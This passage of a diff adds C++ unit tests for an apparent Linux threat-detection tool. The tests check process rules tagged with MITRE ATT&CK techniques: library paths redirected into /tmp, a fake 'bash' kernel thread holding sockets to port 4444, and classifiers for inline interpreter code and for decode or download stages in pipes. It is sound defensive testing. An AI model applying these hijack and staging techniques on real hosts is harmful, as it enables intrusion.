+        add("auditLibraryFromATempFolder", audit, w, {QStringLiteral("ld-audit")}, Severity::high);
+        ProcessInfo libPath = p;
+        libPath.ldLibraryPath = QStringLiteral("/usr/lib:/tmp/lib");
+        add("libraryPathIntoATempFolder", libPath, w, {QStringLiteral("ld-library-path")}, Severity::high);
+        ProcessInfo devPath = p;
+        devPath.ldLibraryPath = QStringLiteral("/home/u/build/lib");
+        add("libraryPathIntoOwnBuild", devPath, w, none);
+    }
+
+    ProcessInfo kthread = proc(99, QString(), {});
+    kthread.kernelThread = true;
+    kthread.exeReadable = false;
+    kthread.comm = QStringLiteral("bash");
+    kthread.fds = {sock(777), sock(777), tty()};
+    World w;
+    w.sockets.insert(777, InetPeer{QStringLiteral("127.0.0.1:4444"), false});
+    add("kernelThread", kthread, w, none);
+    return cases;
+}
+
+class ProcessRuleTable : public ::testing::TestWithParam<RuleCase> {};
+
+TEST_P(ProcessRuleTable, FindsWhatTheProcessIsAndNothingElse)
+{
+    const RuleCase& c = GetParam();
+    const QList<Finding> found = processFindings(c.p, c.world.context());
+    QStringList rules;
+    for (const Finding& f : found)
+        rules << f.rule;
+    EXPECT_EQ(rules, c.rules);
+    if (found.isEmpty())
+        return;
+    const Finding& f = found.front();
+    const ProcessRule* rule = processRule(f.rule);
+    ASSERT_NE(rule, nullptr);
+    EXPECT_EQ(f.severity, c.severity);
+    EXPECT_EQ(f.severity, rule->severity);
+    EXPECT_EQ(f.title, rule->title);
+    EXPECT_EQ(f.source, Source::process);
+    EXPECT_EQ(f.pid, c.p.pid);
+    EXPECT_EQ(f.startTime, c.p.startTime);
+    EXPECT_TRUE(f.mitre.startsWith(QStringLiteral("MITRE ATT&CK: ") + rule->technique + QLatin1Char(' ')))
+        << f.mitre.toStdString();
+    EXPECT_FALSE(f.summary.isEmpty());
+}
+
+INSTANTIATE_TEST_SUITE_P(Cases, ProcessRuleTable, ::testing::ValuesIn(ruleCases()),
+                         [](const auto& info) { return std::string(info.param.name); });
+
+TEST(ProcessRuleTableShape, EveryRuleIsWholeAndHasCasesOfItsOwn)
+{
+    QSet<QString> ids;
+    QSet<QString> covered;
+    for (const RuleCase& c : ruleCases())
+        covered.unite(QSet<QString>(c.rules.begin(), c.rules.end()));
+    for (const ProcessRule& r : processRuleTable()) {
+        SCOPED_TRACE(r.id.toStdString());
+        EXPECT_FALSE(ids.contains(r.id));
+        ids.insert(r.id);
+        EXPECT_FALSE(r.title.isEmpty());
+        EXPECT_TRUE(r.technique.startsWith(QLatin1Char('T')));
+        EXPECT_FALSE(r.techniqueName.isEmpty());
+        EXPECT_GT(r.cvss, 0.0);
+        EXPECT_LE(r.cvss, 10.0);
+        EXPECT_NE(r.triggers, 0);
+        EXPECT_TRUE(bool(r.when));
+        EXPECT_TRUE(covered.contains(r.id)) << "no case makes this rule fire";
+    }
+}
+
+TEST(ProcessRuleHelpers, ProgramTextScriptsAndFeeders)
+{
+    struct Case {
+        const char* name;
+        QStringList argv;
+        std::optional<QString> program;
+        std::optional<QString> script;
+    } cases[] = {
+        {"shellDashC", {QStringLiteral("sh"), QStringLiteral("-c"), QStringLiteral("id")}, QStringLiteral("id"), std::nullopt},
+        {"shellCluster", {QStringLiteral("bash"), QStringLiteral("-ec"), QStringLiteral("id")}, QStringLiteral("id"), std::nullopt},
+        {"shellScript", {QStringLiteral("bash"), QStringLiteral("-x"), QStringLiteral("run.sh")}, std::nullopt, QStringLiteral("run.sh")},
+        {"shellStdin", {QStringLiteral("sh"), QStringLiteral("-s")}, std::nullopt, std::nullopt},
+        {"pythonModule", {QStringLiteral("python3"), QStringLiteral("-m"), QStringLiteral("http.server")}, std::nullopt, std::nullopt},
+        {"pythonScript", {QStringLiteral("python3"), QStringLiteral("-u"), QStringLiteral("a.py")}, std::nullopt, QStringLiteral("a.py")},
+        {"perlCluster", {QStringLiteral("perl"), QStringLiteral("-we"), QStringLiteral("print 1")}, QStringLiteral("print 1"), std::nullopt},
+        {"rubyRequireThenCode", {QStringLiteral("ruby"), QStringLiteral("-rsocket"), QStringLiteral("-e"), QStringLiteral("x")}, QStringLiteral("x"), std::nullopt},
+        {"awkProgram", {QStringLiteral("awk"), QStringLiteral("-F"), QStringLiteral(":"), QStringLiteral("{print $1}"), QStringLiteral("f")}, QStringLiteral("{print $1}"), std::nullopt},
+        {"awkFile", {QStringLiteral("gawk"), QStringLiteral("-f"), QStringLiteral("p.awk")}, std::nullopt, std::nullopt},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.name);
+        const ProcessInfo p = proc(1, QStringLiteral("/usr/bin/") + c.argv.front(), c.argv);
+        EXPECT_EQ(inlineProgram(p), c.program);
+        EXPECT_EQ(scriptArgument(p), c.script);
+    }
+
+    struct Feeder {
+        const char* name;
+        QStringList argv;
+        PipeFeeder kind;
+    } feeders[] = {
+        {"base64Decode", {QStringLiteral("base64"), QStringLiteral("-d")}, PipeFeeder::decoder},
+        {"base64Encode", {QStringLiteral("base64"), QStringLiteral("-w0")}, PipeFeeder::none},
+        {"xxdRevert", {QStringLiteral("xxd"), QStringLiteral("-rp")}, PipeFeeder::decoder},
+        {"xxdDump", {QStringLiteral("xxd"), QStringLiteral("-p")}, PipeFeeder::none},
+        {"opensslDecode", {QStringLiteral("openssl"), QStringLiteral("enc"), QStringLiteral("-aes-256-cbc"), QStringLiteral("-d")}, PipeFeeder::decoder},
+        {"opensslDigest", {QStringLiteral("openssl"), QStringLiteral("dgst"), QStringLiteral("-d")}, PipeFeeder::none},
+        {"curl", {QStringLiteral("curl"), QStringLiteral("x")}, PipeFeeder::downloader},
+        {"cat", {QStringLiteral("cat"), QStringLiteral("-d")}, PipeFeeder::none},
+    };
+    for (const Feeder& f : feeders) {
+        SCOPED_TRACE(f.name);
+        EXPECT_EQ(pipeFeederKind(proc(1, QStringLiteral("/usr/bin/") + f.argv.front(), f.argv)), f.kind);
+    }
+}
+
+} // namespace
